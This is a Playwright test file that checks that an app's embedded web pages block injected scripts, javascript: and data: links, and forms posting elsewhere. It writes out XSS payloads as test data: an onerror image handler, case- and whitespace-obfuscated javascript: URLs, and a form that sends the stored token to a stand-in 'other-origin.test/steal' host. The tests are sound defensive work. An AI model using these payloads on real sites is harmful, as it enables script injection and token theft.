// The studio's web pages share the app's origin, so what must hold is that nothing injected into a
// page runs and that no server address becomes a script link in one; forms of the app and of the
// pages go nowhere but the app and the web host.
import { expect, test, type Page } from '@playwright/test';
import { prepareApp, startOnWebPage, webView } from './web_support';

/**
 * Something that must not happen gives no event to wait for, so the tests pause this long before
 * checking that nothing did.
 */
const SETTLE_MS = 500;

/** Plants an element in the app's window: what a script in a web page would do with the app's rights. */
const PLANT_LINK = "parent.document.body.append(Object.assign(parent.document.createElement('a'),{id:'planted',href:'https://evil.example/'}))";
/**
 * It uses the same id as the planted link, so one `#planted` check covers both.
 */
const PLANT_SCRIPT = "parent.document.head.append(Object.assign(parent.document.createElement('script'),{id:'planted',src:'/h5/page.js'}))";

/**
 * Compares the path alone, without host or query, and looks only once, so the page must already be
 * showing when this is called.
 */
function webFrame(page: Page, path: string) {
  // A frame being created has no address yet (seen in older Chromium): it is none of the pages.
  const frame = page.frames().find((f) => URL.canParse(f.url()) && new URL(f.url()).pathname === path);
  if (frame === undefined) throw new Error(`no frame of ${path}`);
  return frame;
}

async function firstClassId(page: Page, token: string): Promise<string> {
  // toISOString prints UTC, so 32 h is 24 h for the next day plus 8 h for Shanghai's offset: at
  // 20:00 UTC on the 1st it is already the 2nd there, and the sum falls on the 3rd, Shanghai's
  // tomorrow.
  const tomorrow = new Date(Date.now() + 32 * 3600 * 1000).toISOString().slice(0, 10);
  const reply = await page.request.post('/api/customers/classes/getSchedule', { headers: { 'authorization-token': token }, data: { pageNum: 1, pageSize: 10, classDate: tomorrow } });
  return ((await reply.json()) as { data: { list: { scheduleId: string }[] } }).data.list[0].scheduleId;
}

test.describe('a web page of the web host', () => {
  test('links none of the script addresses and shows the markup a server reply carries, so nothing reaches the app\'s window', async ({ page, context }, info) => {
    const { token } = await prepareApp(context, info, { signedIn: true });
    // `data:,` holds no picture, so loading fails and `onerror` would fire if the name were ever
    // parsed as HTML.
    const markup = `<img src="data:," onerror="${PLANT_LINK}">`;
    // Set up before the page opens, or its first request would get the unchanged reply. The real
    // reply is fetched and only four fields replaced, so the rest of the page renders as usual.
    await page.route('**/h5/api/class?*', async (route) => {
      const response = await route.fetch();
      const body = (await response.json()) as { data: { row: Record<string, unknown> } };
      Object.assign(body.data.row, {
        gotoClubUrl: `javascript:${PLANT_LINK}`,
        teacherDetailUrlFlutter: `\t JaVaScRiPt:${PLANT_LINK}`,
        bookingUrlFlutter: `data:text/html,<script>${PLANT_LINK}</script>`,
        className: markup,
      });
      await route.fulfill({ response, json: body });
    });
    await startOnWebPage(page, `/h5/class.html?id=${await firstClassId(page, token)}`);
    const view = webView(page);
    // Also proves that the altered reply was rendered before the links are checked.
    await expect(view.getByTestId('class-name')).toHaveText(markup);
    for (const id of ['class-studio', 'class-teacher', 'class-book']) {
      // The pattern matches even an empty value, so this passes only when there is no `href` at
      // all.
      await expect(view.getByTestId(id)).not.toHaveAttribute('href', /.*/);
    }
    await view.getByTestId('class-studio').click();
    await view.getByTestId('class-book').click();
    await page.waitForTimeout(SETTLE_MS);
    await expect(page.locator('#planted')).toHaveCount(0);
    expect(page.url()).toContain('/?URL=/web');
  });

  test('runs no script injected into it: inline, in a handler or from another source', async ({ page, context }, info) => {
    await prepareApp(context, info);
    await startOnWebPage(page, '/h5/bridge.html');
    await expect(webView(page).getByTestId('page-title')).toBeVisible();
    // The function is serialised into the frame and cannot see this module's constants, so the
    // scripts go in as an argument.
    const violations = await webFrame(page, '/h5/bridge.html').evaluate(async (plant) => {
      const seen: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => seen.push(event.violatedDirective));
      const inline = document.createElement('script');
      inline.textContent = `window.ran = 'inline'; ${plant.script}`;
      document.body.append(inline);
      // A script tag inserted as HTML never runs, but an element's handler can, hence the image.
      document.body.insertAdjacentHTML('beforeend', `<img src="data:," onerror="window.ran = 'handler'; ${plant.link.replaceAll('"', '&quot;')}">`);
      const foreign = document.createElement('script');
      foreign.src = `data:text/javascript,window.ran='data';${encodeURIComponent(plant.script)}`;
      document.body.append(foreign);
      // Violation events and the image's error arrive later, so reading the results at once would
      // miss them.
      await new Promise((done) => setTimeout(done, 300));
      return { seen, ran: Reflect.get(window, 'ran') as unknown };
    }, { link: PLANT_LINK, script: PLANT_SCRIPT });
    expect(violations.ran).toBeUndefined();
    // One violation for each of the three injections. Checked before `every`, which is true for an
    // empty list.
    expect(violations.seen.length).toBeGreaterThanOrEqual(3);
    // A prefix, because browsers may report the narrower `script-src-elem` or `script-src-attr`.
    expect(violations.seen.every((directive) => directive.startsWith('script-src'))).toBe(true);
    await expect(page.locator('#planted')).toHaveCount(0);
  });
});

test.describe('forms', () => {
  test('an injected form sends neither the app\'s window nor a web page\'s to another host', async ({ page, context }, info) => {
    await prepareApp(context, info, { signedIn: true });
    const sent: string[] = [];
    // Answers with a real page, so a form that got out would be recorded here and would also
    // replace the window it targeted.
    await page.route('http://other-origin.test/**', async (route) => {
      sent.push(route.request().url());
      await route.fulfill({ status: 200, contentType: 'text/html', body: '<title>stolen</title>' });
    });
    await startOnWebPage(page, '/h5/bridge.html');
    const address = page.url();
    const inject = (target: string) => {
      const form = document.createElement('form');
      form.method = 'post';
      form.action = 'http://other-origin.test/steal';
      form.target = target;
      form.append(Object.assign(document.createElement('input'), { name: 'token', value: localStorage.getItem('zentora.app.token') ?? 'x' }));
      document.body.append(form);
      // `submit()` fires no submit event, so no handler of the page can stop it; the form has to
      // be in the document first.
      form.submit();
    };
    await page.evaluate(inject, '_self');
    // From inside the frame, `_top` aims at the app's window.
    await webFrame(page, '/h5/bridge.html').evaluate(inject, '_top');
    await page.waitForTimeout(SETTLE_MS);
    expect(sent).toEqual([]);
    expect(page.url()).toBe(address);
    // Exactly two frames, the app and its page, both still on the app's origin; an error page in
    // either would show another origin.
    expect(page.frames().map((f) => new URL(f.url()).origin)).toEqual([new URL(address).origin, new URL(address).origin]);
    expect(await webFrame(page, '/h5/bridge.html').evaluate(() => document.querySelector('[data-testid="page-title"]')?.textContent)).toBeTruthy();
  });
});
